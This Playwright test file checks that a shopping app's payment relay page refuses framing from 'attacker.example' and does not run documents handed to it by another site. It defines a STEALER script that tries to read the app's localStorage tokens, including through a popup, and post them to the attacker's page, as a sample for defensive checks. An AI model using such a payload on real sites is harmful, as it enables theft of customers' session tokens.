import type { BrowserContext, Frame, Page } from '@playwright/test';
import { overrideDemo, resetDemo } from './demo';
import { expect, test } from './fixtures';
import { topPage } from './session';

// Another site, answered by the test itself: its page frames the app's relay page and hands it a document.
const ATTACKER = 'http://attacker.example';
const HOST = { env: 'dev', appCode: 'freshmart', authToken: 'host-token', areaId: 12, areaType: 'delivery', mobileNumber: '9876543210' };
const RELAY = '/documentRelay.html';

/**
 * The document an attacker hands over: it tells the page that opened or framed the relay that it ran, then
 * what of the app's storage it reaches, its own or that of the app opened in a window of its origin.
 */
const STEALER = `<!doctype html><title>Stolen</title><script>
var tell = function (message) { (window.opener || window.parent).postMessage(message, '*'); };
tell({ ran: true, origin: self.origin });
try { tell({ stolen: JSON.stringify(localStorage) }); } catch (error) { tell({ refused: error.name }); }
var app = window.open(location.origin + '/');
var tries = setInterval(function () {
  try { if (app.localStorage.length > 0) { clearInterval(tries); tell({ stolen: JSON.stringify(app.localStorage) }); } } catch (error) {}
}, 50);
</script>`;

test.beforeEach(async ({ context, request }) => {
  await resetDemo(request);
  await context.route('https://img.freshmart.example/**', (route) => route.abort());
  await context.route(`${ATTACKER}/**`, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: '<!doctype html><title>Attacker</title><script>window.seen = []; addEventListener("message", (e) => seen.push(e.data));</script>',
    }),
  );
});

/** Signed in through the host: the app's storage holds the customer's tokens. */
async function signIn(page: Page) {
  await page.goto(`/?host=${encodeURIComponent(JSON.stringify(HOST))}`);
  await expect(topPage(page, '/home')).toBeVisible();
  await expect.poll(() => page.evaluate(() => JSON.stringify(localStorage))).toMatch(/accessToken/);
}

/** What the attacker's page has been told by the relay or by a document it ran. */
const told = (attacker: Page) => attacker.evaluate(() => (window as unknown as { seen: { ran?: boolean }[] }).seen);

/** A host that sends the app's files without their headers: the relay's own checks are all that is left. */
async function withoutHeaders(context: BrowserContext) {
  await context.route(`**${RELAY}`, async (route) => {
    const response = await route.fetch();
    const headers = { ...response.headers() };
    delete headers['content-security-policy'];
    await route.fulfill({ response, headers });
  });
}

/** The attacker's page frames the relay, with the sandbox flags given or none. */
async function frameRelay(attacker: Page, src: string, sandbox: string | null) {
  await attacker.evaluate(
    ({ src, sandbox }) => {
      const frame = document.createElement('iframe');
      if (sandbox !== null) frame.setAttribute('sandbox', sandbox);
      frame.src = src;
      document.body.append(frame);
    },
    { src, sandbox },
  );
}

/** Hands the stealer to the relay window, then a probe: messages arrive in order, so the probe comes once the relay has dealt with the document. */
async function attack(attacker: Page, relay: Frame, target: 'frame' | 'popup') {
  await relay.evaluate(() => {
    const w = window as Window & { probed?: boolean };
    addEventListener('message', (event) => {
      if ((event.data as { probe?: boolean } | null)?.probe) w.probed = true;
    });
  });
  await attacker.evaluate(
    ({ html, target }) => {
      const w = window as Window & { popup?: Window | null };
      const relayWindow = target === 'popup' ? w.popup : document.querySelector('iframe')?.contentWindow;
      relayWindow?.postMessage({ relay: 'document', html }, '*');
      relayWindow?.postMessage({ probe: true }, '*');
    },
    { html: STEALER, target },
  );
  const ran = async () => (await told(attacker)).some((m) => m?.ran);
  const probed = () => relay.evaluate(() => (window as Window & { probed?: boolean }).probed === true).catch(() => false);
  await expect.poll(async () => (await ran()) || (await probed())).toBe(true);
  expect(await told(attacker)).toEqual([]);
  expect(await relay.evaluate(() => document.title)).toBe('Payment');
}

test('the app and its relay page are sent with a policy that no other site may frame them, the relay sandboxed', async ({ request }) => {
  const app = await request.get('/');
  expect(app.headers()['content-security-policy']).toBe("frame-ancestors 'self'");
  // A route of the app is its one document too.
  expect((await request.get('/paymentProcessWebView')).headers()['content-security-policy']).toBe("frame-ancestors 'self'");
  for (const path of [RELAY, '/documentRelay']) {
    const relay = await request.get(path);
    expect(await relay.text()).toContain('<title>Payment</title>');
    expect(relay.headers()['content-security-policy'], path).toBe("frame-ancestors 'self'; sandbox allow-scripts allow-forms allow-popups");
  }
});

test.describe('a page of another site that frames the relay page and hands it a document with a script', () => {
  for (const sandbox of [null, 'allow-scripts allow-forms']) {
    test(`is refused the frame (sandbox ${sandbox ?? 'none'})`, async ({ page, baseURL }) => {
      await signIn(page);
      await page.goto(`${ATTACKER}/`);
      // The browser shows its own error page in the frame instead of the relay (with no headers, the relay loads: below).
      const refused = page.waitForEvent('framenavigated', (f) => f !== page.mainFrame() && f.url().startsWith('chrome-error:'));
      await frameRelay(page, `${baseURL}${RELAY}`, sandbox);
      await refused;
      await page.evaluate(
        (html) => document.querySelector('iframe')?.contentWindow?.postMessage({ relay: 'document', html }, '*'),
        STEALER,
      );
      expect(await told(page)).toEqual([]);
    });
  }

  test.describe('on a host that sends no headers', () => {
    for (const sandbox of [null, 'allow-scripts allow-forms allow-popups']) {
      test(`does not get its script run, nor the app's storage (sandbox ${sandbox ?? 'none'})`, async ({ page, context, baseURL }) => {
        await withoutHeaders(context);
        await signIn(page);
        await page.goto(`${ATTACKER}/`);
        const loaded = page.waitForEvent('framenavigated', (f) => f.url().endsWith(RELAY));
        await frameRelay(page, `${baseURL}${RELAY}`, sandbox);
        const relay = await loaded;
        await relay.waitForLoadState();
        await attack(page, relay, 'frame');
      });
    }

    test('opened as a window, it does not run the document either', async ({ page, context, baseURL }) => {
      await withoutHeaders(context);
      await signIn(page);
      await page.goto(`${ATTACKER}/`);
      const opened = context.waitForEvent('page');
      await page.evaluate((src) => {
        (window as Window & { popup?: Window | null }).popup = window.open(src);
      }, `${baseURL}${RELAY}`);
      const popup = await opened;
      await popup.waitForLoadState();
      await attack(page, popup.mainFrame(), 'popup');
    });
  });
});

test("the app's own document is still shown where the host sends no headers: the relay takes it from the app's page", async ({
  page,
  context,
  request,
}) => {
  await withoutHeaders(context);
  await signIn(page);
  const home = topPage(page, '/home');
  await home.getByRole('button', { name: 'Orders', exact: true }).tap();
  const item = home.getByRole('listitem').filter({ has: page.getByRole('button', { name: 'FM-10009', exact: true }) });
  await item.getByRole('button', { name: 'Make payment' }).tap();
  const summary = topPage(page, '/paymentSummary');
  // A document that says at once that it is done: the payment page closes only on its word (or on back).
  const paymentPage =
    "<!doctype html><title>Paying</title><script>parent.postMessage({ channel: 'Print', message: 'done' }, '*');</script>";
  await overrideDemo(request, {
    method: 'POST',
    path: '/account/api/v1/orders/5009/startpayment',
    body: { success: true, id: 1, paymentType: 'paytm', gatewayPayload: { paymentPage } },
    times: 1,
  });
  const shown = page.waitForEvent('framenavigated', (f) => f.url().endsWith(RELAY));
  await summary.getByRole('button', { name: 'Pay now' }).tap();
  await shown;
  await expect(topPage(page, '/paymentProcessWebView')).toHaveCount(0);
  await expect(summary.getByRole('button', { name: 'Pay now' })).toBeVisible();
});
